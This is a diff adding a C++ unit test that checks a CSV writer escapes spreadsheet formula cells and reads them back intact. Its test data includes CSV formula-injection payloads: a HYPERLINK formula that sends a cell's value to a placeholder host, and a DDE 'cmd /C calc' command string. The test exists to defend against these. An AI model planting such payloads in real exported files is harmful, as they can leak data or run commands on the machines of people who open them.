@@ -77,6 +77,40 @@ TEST(Csv, ReadsWhatSpreadsheetsWriteAndRefusesBrokenQuotes) {
     }
 }
 
+TEST(Csv, CellsASpreadsheetWouldRunAreMarkedAndReadBackExactly) {
+    struct SCase {
+        std::string m_u8Cell;
+        std::string m_u8Written;
+    };
+    const SCase kCases[] = {
+        {"=1+1", "'=1+1"},
+        {"+1", "'+1"},
+        {"-Town", "'-Town"},
+        {"@SUM(1+1)", "'@SUM(1+1)"},
+        {"\tx", "'\tx"},
+        {"\rx", "\"'\rx\""},
+        {"'quoted", "''quoted"},
+        {"'", "''"},
+        {"''", "'''"},
+        {"=HYPERLINK(\"http://x.invalid/?\"&A1,\"Click\")",
+         "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"Click\"\")\""},
+        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+        {"a=b", "a=b"},
+        {" =x", " =x"},
+        {"\nx", "\"\nx\""},
+        {"", ""},
+    };
+    for (const SCase& testCase : kCases) {
+        SCOPED_TRACE(testCase.m_u8Written);
+        std::string u8Text;
+        AppendCsvRow(u8Text, {testCase.m_u8Cell, "z"});
+        EXPECT_EQ(u8Text, testCase.m_u8Written + ",z\r\n");
+        EXPECT_EQ(ReadAll(u8Text), Rows({{testCase.m_u8Cell, "z"}}));
+    }
+    // A cell a spreadsheet saved without its mark reads as it stands.
+    EXPECT_EQ(ReadAll("=1+1,'x\r\n"), Rows({{"=1+1", "x"}}));
+}
+
 TEST(Csv, RowLinesCountBreaksInsideCells) {
     CCsvReader reader("h\r\n\"two\r\nlines\",x\r\nnext\r\n");
     std::vector<std::string> vecCells;
